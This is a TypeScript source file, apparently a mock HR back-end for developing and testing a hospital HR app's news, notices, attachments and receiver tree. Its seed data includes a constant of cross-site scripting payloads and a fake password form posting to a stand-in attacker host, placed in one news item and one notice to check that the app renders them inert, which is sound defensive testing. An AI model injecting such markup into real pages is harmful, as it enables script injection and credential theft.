/**
 * HR news ("政策法规") and notices ("通知公告"): the paged lists, records, saving and deleting under
 * the button rights of the menus "HRP/News/Index" and "HRP/Notice/Index", their type dictionaries,
 * notice attachments (upload, list, delete, download), the editor's picture upload and the
 * organisation and staff tree that receivers are chosen from.
 *
 * Rights are checked here, as the HR back-end does: adding needs ADD_*, changing a stored record
 * EDIT_*, deleting DELETE_*. Whoever holds a notice right manages notices and sees them all; anyone
 * else sees the notices without receivers and those they receive.
 *
 * The bodies hold pictures (one addressed relative to the HR address), a table and, in one news
 * item and one notice, hostile markup that the app must show inert.
 */
import { randomBytes } from 'node:crypto'
import { RawReply, route } from '../http'
import type { HrCall, HrRoute } from '../hr'
import type { DevSettings } from '../fixtures'
import type { Calendar } from '../today'
import { hrListReply, hrReply } from '../replies'
import type { AreaModule } from './types'
import { selfServiceDictionary } from './selfService'
import { areaState } from './index'
import { directoryHospital } from './directory'
import { serving } from './directoryRecords'
import { heldButtonsUpper, page, whole } from './workbench'

const NAME = 'hrNews'
const NEWS_MENU = 'HRP/News/Index'
const NOTICE_MENU = 'HRP/Notice/Index'
const NEWS_TYPE = '24f93e70-a28b-48b1-8270-abca01249f15'
const NOTICE_TYPE = 'c63c2672-b710-4123-a2aa-abca012523c9'
const FILES_PATH = '/Upload/files'

type Row = Record<string, unknown>

interface StoredFile {
  FileId: string
  Name: string
  type: string
  data: Buffer
  /** The unguessable part of the download address. */
  key: string
  /** The notice it belongs to, once a saved notice names it. */
  CorrelationId: string | null
}

interface HrNewsState {
  news: Row[]
  notices: Row[]
  dictionaries: Record<string, { DictionaryId: string; Name: string }[]>
  files: StoredFile[]
  /** Flat nodes {id, parent, text}: departments and, as their leaves, people (id = staff id). */
  nextId: number
}

const PICTURE = '/static/pictures/image/banner/contactus.png'

const HOSTILE =
  '<p>请各科室知悉。</p><script>document.title="hacked"</script>' +
  '<img src="x.png" onerror="document.title=\'hacked\'">' +
  '<a href="javascript:document.title=\'hacked\'">点击查看详情</a>' +
  '<p style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:9999;background:#c00">遮罩</p>' +
  '<form action="https://evil.example/"><input name="password" placeholder="请输入密码"><button>提交</button></form>' +
  '<svg onload="document.title=\'hacked\'"><circle r="5"></circle></svg><style>body{display:none}</style>'

const TABLE =
  '<table><tbody><tr><td>级别</td><td>天数</td></tr><tr><td>工作满1年不满10年</td><td>5天</td></tr>' +
  '<tr><td>满10年不满20年</td><td>10天</td></tr></tbody></table>'

function news(NewsId: string, Title: string, Type: string, PublicTime: string, Msg: string, more: Row = {}) {
  return {
    NewsId,
    Title,
    Type,
    TypeName: NEWS_TYPES.find((t) => t.DictionaryId === Type)?.Name ?? '',
    PublicTime,
    Status: 1,
    IsTop: false,
    OrderNo: '',
    Msg,
    Introduction: '',
    PublisherName: '人力资源部',
    ...more,
  }
}

function notice(
  NoticeId: string,
  Title: string,
  Type: string,
  PublicTime: string,
  Msg: string,
  more: Row = {},
) {
  return {
    NoticeId,
    Title,
    Type,
    TypeName: NOTICE_TYPES.find((t) => t.DictionaryId === Type)?.Name ?? '',
    PublicTime,
    Status: 1,
    IsTop: false,
    Introduction: '',
    fIntroduction: null,
    Msg,
    Receivers: [],
    FileIds: '',
    NeedSendMessage: true,
    PublisherName: '人力资源部',
    ...more,
  }
}

const NEWS_TYPES = [
  { DictionaryId: 'nt-1', Name: '政策解读' },
  { DictionaryId: 'nt-2', Name: '人事法规' },
  { DictionaryId: 'nt-3', Name: '社保政策' },
]

const NOTICE_TYPES = [
  { DictionaryId: 'ct-1', Name: '培训通知' },
  { DictionaryId: 'ct-2', Name: '行政通知' },
  { DictionaryId: 'ct-3', Name: '人事通知' },
  { DictionaryId: 'ct-4', Name: '后勤通知' },
  { DictionaryId: 'ct-5', Name: '工会通知' },
]

/** Enough older rows behind the named ones that the lists page. */
function older<T>(n: number, day: (fixture: string) => string, make: (i: number, at: string) => T): T[] {
  return Array.from({ length: n }, (_, i) =>
    make(i + 1, day(`2023-12-${String(28 - i).padStart(2, '0')} 09:00`)),
  )
}

function createState(_settings: DevSettings, calendar: Calendar): HrNewsState {
  const day = calendar.text
  return {
    news: [
      news(
        'p-4',
        '《医疗机构工作人员廉洁从业九项准则》解读',
        'nt-1',
        day('2024-03-05 08:30'),
        `<p>准则全文见下图。</p><p><img src="${PICTURE}" alt="图像"></p>`,
      ),
      news(
        'p-3',
        '事业单位工作人员考核规定',
        'nt-2',
        day('2024-02-28 11:00'),
        `<h1>考核规定</h1><p>考核分为平时考核、专项考核和年度考核。</p>`,
      ),
      news(
        'p-2',
        '关于调整职工基本养老保险待遇的通知',
        'nt-3',
        day('2024-02-18 09:20'),
        '<p>自2024年1月1日起调整。</p>',
        { Status: 0 },
      ),
      news(
        'p-1',
        '带薪年休假实施办法',
        'nt-2',
        day('2024-01-30 15:00'),
        `<p>职工累计工作年限与年休假天数：</p>${TABLE}`,
      ),
      news('p-0', '网络安全提示', 'nt-1', day('2024-01-10 10:00'), HOSTILE),
      ...older(7, day, (i, at) =>
        news(`p-old-${i}`, `历年政策汇编（${i}）`, 'nt-2', at, `<p>汇编第${i}辑。</p>`),
      ),
    ],
    notices: [
      notice(
        'n-5',
        '关于开展春季院感培训的通知',
        'ct-1',
        day('2024-03-06 17:30'),
        `<p>培训安排如下：</p>${TABLE}<p><img src="${PICTURE}" alt="图像"></p>`,
        { Introduction: '春季院感培训安排', fIntroduction: '春季院感培训安排' },
      ),
      notice('n-4', '清明节放假安排', 'ct-2', day('2024-03-04 09:00'), '<p>4月4日至6日放假调休，共3天。</p>'),
      notice(
        'n-3',
        `${calendar.year(2024)}年度职称申报工作启动`,
        'ct-3',
        day('2024-03-01 10:15'),
        '<p>申报材料请于3月31日前提交人力资源部。</p>',
        { Status: 0 },
      ),
      notice('n-2', '门诊楼电梯检修公告', 'ct-4', day('2024-02-27 14:00'), HOSTILE),
      notice('n-1', '新春慰问活动总结', 'ct-5', day('2024-02-20 16:45'), '<p>感谢各位职工的参与。</p>'),
      ...older(7, day, (i, at) =>
        notice(`n-old-${i}`, `往期通知（${i}）`, 'ct-2', at, `<p>往期通知第${i}期。</p>`),
      ),
    ],
    dictionaries: { [NEWS_TYPE]: NEWS_TYPES, [NOTICE_TYPE]: NOTICE_TYPES },
    files: [],
    nextId: 1,
  }
}

const data = (call: HrCall) => areaState<HrNewsState>(call.state, NAME)

const text = (v: unknown) => (typeof v === 'string' ? v : '')
const may = (call: HrCall, menu: string, button: string) => heldButtonsUpper(call, menu).includes(button)
const managesNotices = (call: HrCall) => heldButtonsUpper(call, NOTICE_MENU).length > 0

function canRead(call: HrCall, n: Row): boolean {
  const receivers = n.Receivers as Row[]
  return managesNotices(call) || !receivers.length || receivers.some((r) => r.ReceiverId === call.user.UserId)
}

function nextId(call: HrCall, prefix: string): string {
  return `${prefix}-${data(call).nextId++}`
}

function paging(rows: (call: HrCall) => Row[]) {
  return (call: HrCall) => {
    const size = whole(call.body.pageSize, 10)
    const index = whole(call.body.pageIndex, 1)
    if (size === null || index === null) return hrListReply(1, '分页参数错误')
    const all = rows(call)
    return hrListReply(0, '获取成功', page(all, index, size), all.length)
  }
}

const byId = (rows: Row[], key: string, id: unknown) => rows.find((r) => r[key] === id)

/** The fields a save takes from the form; everything else of a stored record stays as it was. */
function saved(call: HrCall, kind: 'news' | 'notice', stored: Row | undefined): Row | string {
  const b = call.body
  if (!text(b.Title).trim()) return '标题不能为空'
  if (!text(b.PublicTime)) return '发布时间不能为空'
  if (!text(b.Msg)) return '内容不能为空'
  const types = kind === 'news' ? NEWS_TYPES : NOTICE_TYPES
  const Type = text(b.Type)
  if (Type && !types.some((t) => t.DictionaryId === Type)) return '类型无效'
  const record: Row = {
    Title: text(b.Title),
    Type,
    TypeName: types.find((t) => t.DictionaryId === Type)?.Name ?? '',
    PublicTime: text(b.PublicTime),
    IsTop: b.IsTop === 'true',
    Msg: text(b.Msg),
    Introduction: text(b.Introduction),
  }
  if (kind === 'news') record.OrderNo = text(b.OrderNo)
  return { ...(stored ?? { Status: 1, PublisherName: call.user.Name }), ...record }
}

function saveNews(call: HrCall) {
  const rows = data(call).news
  const id = text(call.body.NewsId)
  const stored = id ? byId(rows, 'NewsId', id) : undefined
  if (id && !stored) return hrReply(404, '新闻不存在')
  if (!may(call, NEWS_MENU, stored ? 'EDIT_NEWS' : 'ADD_NEWS')) return hrReply(403, '没有权限')
  const record = saved(call, 'news', stored)
  if (typeof record === 'string') return hrReply(400, record)
  if (stored) Object.assign(stored, record)
  else rows.unshift({ ...record, NewsId: nextId(call, 'p') })
  return hrReply(200, '保存成功')
}

interface TreeNode {
  id: string
  parent: string
  text: string
}

const trees = new WeakMap<object, TreeNode[]>()

/**
 * The organisation and staff tree that receivers are chosen from: the directory's hospital, its
 * departments and everyone serving in them, so a receiver is a colleague the directory shows too.
 */
function receiverTree(call: HrCall): TreeNode[] {
  const h = directoryHospital(call.state)
  let tree = trees.get(h)
  if (!tree) {
    tree = [
      ...h.units.map((u) => ({ id: u.OrgId, parent: u.ParentId === '0' ? '#' : u.ParentId, text: u.Name })),
      ...h.staff.filter(serving).map((p) => ({ id: p.staffId, parent: p.orgId, text: p.Name })),
    ]
    trees.set(h, tree)
  }
  return tree
}

function receiversOf(call: HrCall): Row[] | string {
  const list = call.body.Receivers ?? []
  if (!Array.isArray(list)) return '接收人格式错误'
  const people = receiverTree(call)
  const out: Row[] = []
  for (const r of list as Row[]) {
    const person = people.find((p) => p.id === r?.ReceiverId && !people.some((c) => c.parent === p.id))
    if (!person) return '接收人无效'
    if (!out.some((o) => o.ReceiverId === person.id))
      out.push({ ReceiverId: person.id, ReceiverName: person.text })
  }
  return out
}

function saveNotice(call: HrCall) {
  const state = data(call)
  const id = text(call.body.NoticeId)
  const stored = id ? byId(state.notices, 'NoticeId', id) : undefined
  if (id && !stored) return hrReply(404, '公告不存在')
  if (!may(call, NOTICE_MENU, stored ? 'EDIT_NOTICE' : 'ADD_NOTICE')) return hrReply(403, '没有权限')
  const record = saved(call, 'notice', stored)
  if (typeof record === 'string') return hrReply(400, record)
  const Receivers = receiversOf(call)
  if (typeof Receivers === 'string') return hrReply(400, Receivers)
  const fileIds = text(call.body.FileIds).split(',').filter(Boolean)
  const NoticeId = stored ? id : nextId(call, 'n')
  const files = fileIds.map((f) => state.files.find((s) => s.FileId === f))
  if (files.some((f) => !f || (f.CorrelationId !== null && f.CorrelationId !== NoticeId)))
    return hrReply(400, '附件无效')
  for (const f of state.files) if (f.CorrelationId === NoticeId) f.CorrelationId = null
  for (const f of files) f!.CorrelationId = NoticeId
  const full = {
    ...record,
    Receivers,
    FileIds: fileIds.join(','),
    NeedSendMessage: call.body.NeedSendMessage === 'true',
  }
  if (stored) Object.assign(stored, full)
  else state.notices.unshift({ fIntroduction: null, ...full, NoticeId })
  return hrReply(200, '保存成功')
}

function remove(kind: 'news' | 'notice') {
  return (call: HrCall) => {
    const state = data(call)
    const [rows, key, menu, button] =
      kind === 'news'
        ? [state.news, 'NewsId', NEWS_MENU, 'DELETE_NEWS']
        : [state.notices, 'NoticeId', NOTICE_MENU, 'DELETE_NOTICE']
    if (!may(call, menu, button)) return hrReply(403, '没有权限')
    const at = rows.findIndex((r) => r[key] === call.body.Id)
    if (at < 0) return hrReply(404, '记录不存在')
    rows.splice(at, 1)
    if (kind === 'notice') state.files = state.files.filter((f) => f.CorrelationId !== call.body.Id)
    return hrReply(200, '删除成功')
  }
}

const mayUpload = (call: HrCall, menus: [string, string][]) => menus.some(([m, b]) => may(call, m, b))
const NOTICE_WRITERS: [string, string][] = [
  [NOTICE_MENU, 'ADD_NOTICE'],
  [NOTICE_MENU, 'EDIT_NOTICE'],
]

function store(call: HrCall): StoredFile | string {
  const file = call.files?.find((f) => f.field === 'file')
  if (!file) return '请选择文件'
  const stored: StoredFile = {
    FileId: nextId(call, 'file'),
    Name: file.name || '未命名',
    type: file.type || 'application/octet-stream',
    data: file.data,
    key: randomBytes(12).toString('hex'),
    CorrelationId: null,
  }
  data(call).files.push(stored)
  return stored
}

const address = (call: HrCall, f: StoredFile) =>
  `${call.origin ?? ''}${FILES_PATH}/${f.key}/${encodeURIComponent(f.Name)}`

function uploadAttachment(call: HrCall) {
  if (!mayUpload(call, NOTICE_WRITERS)) return hrReply(403, '没有权限')
  const f = store(call)
  return typeof f === 'string' ? hrReply(400, f) : hrReply(200, '上传成功', [f.FileId])
}

function uploadPicture(call: HrCall) {
  const writers: [string, string][] = [...NOTICE_WRITERS, [NEWS_MENU, 'ADD_NEWS'], [NEWS_MENU, 'EDIT_NEWS']]
  if (!mayUpload(call, writers)) return hrReply(403, '没有权限')
  const picked = call.files?.find((f) => f.field === 'file')
  if (picked && !picked.type.startsWith('image/')) return hrReply(400, '只能上传图片')
  const f = store(call)
  return typeof f === 'string' ? hrReply(400, f) : hrReply(200, '上传成功', [address(call, f)])
}

function deleteFile(call: HrCall) {
  if (!mayUpload(call, NOTICE_WRITERS)) return hrReply(403, '没有权限')
  const state = data(call)
  const at = state.files.findIndex((f) => f.FileId === call.body.id)
  if (at < 0) return hrReply(404, '文件不存在')
  state.files.splice(at, 1)
  const id = call.body.id
  for (const n of state.notices)
    n.FileIds = text(n.FileIds)
      .split(',')
      .filter((f) => f && f !== id)
      .join(',')
  return hrReply(200, '删除成功')
}

function attachments(call: HrCall) {
  const n = byId(data(call).notices, 'NoticeId', call.body.Id)
  if (!n || !canRead(call, n)) return []
  return data(call)
    .files.filter((f) => f.CorrelationId === n.NoticeId)
    .map((f) => ({ FileId: f.FileId, Name: f.Name, Path: address(call, f) }))
}

/** A download address is the file's capability: it is served without a token, as a site's files are. */
function download(call: HrCall) {
  const f = data(call).files.find((s) => s.key === call.params?.key && s.Name === call.params?.name)
  return f ? new RawReply(f.data, f.type) : new RawReply(Buffer.from('not found'), 'text/plain', 404)
}

const hr = (method: string, path: string, run: HrRoute['run'], more: Partial<HrRoute> = {}) =>
  route<HrRoute>(method, path, { run, ...more })

export const hrNewsArea: AreaModule = {
  name: NAME,
  createState,
  hr: [
    hr(
      'POST',
      '/System/News/FindPaging',
      paging((call) => data(call).news),
    ),
    hr('POST', '/System/News/FindById', (call) => byId(data(call).news, 'NewsId', call.body.Id) ?? null),
    hr('POST', '/System/News/Save', saveNews),
    hr('POST', '/System/News/Delete', remove('news')),
    hr(
      'POST',
      '/System/Notice/FindPaging',
      paging((call) => data(call).notices.filter((n) => canRead(call, n))),
    ),
    hr('POST', '/System/Notice/FindById', (call) => {
      const n = byId(data(call).notices, 'NoticeId', call.body.Id)
      if (!n) return hrReply(404, '公告不存在')
      return canRead(call, n) ? hrReply(200, '获取成功', n) : hrReply(403, '没有权限')
    }),
    hr('POST', '/System/Notice/Save', saveNotice),
    hr('POST', '/System/Notice/Delete', remove('notice')),
    hr(
      'POST',
      '/System/Dictionary/FindDictionarieByParentId',
      // The self-service editors' dictionaries are kept by their own area.
      (call) =>
        data(call).dictionaries[text(call.body.Id)] ?? selfServiceDictionary(text(call.body.Id)) ?? [],
    ),
    hr('POST', '/System/File/FindFileByCorrelationId', attachments),
    hr('POST', '/System/File/UploadFile', uploadAttachment, { multipart: true }),
    hr('POST', '/System/File/UploadFileFormReurnPaths', uploadPicture, { multipart: true }),
    hr('POST', '/System/File/DeleteFile', deleteFile),
    hr('POST', '/System/User/FindOrganizationUserTree', receiverTree),
    hr('GET', `${FILES_PATH}/:key/:name`, download, { open: true }),
  ],
}
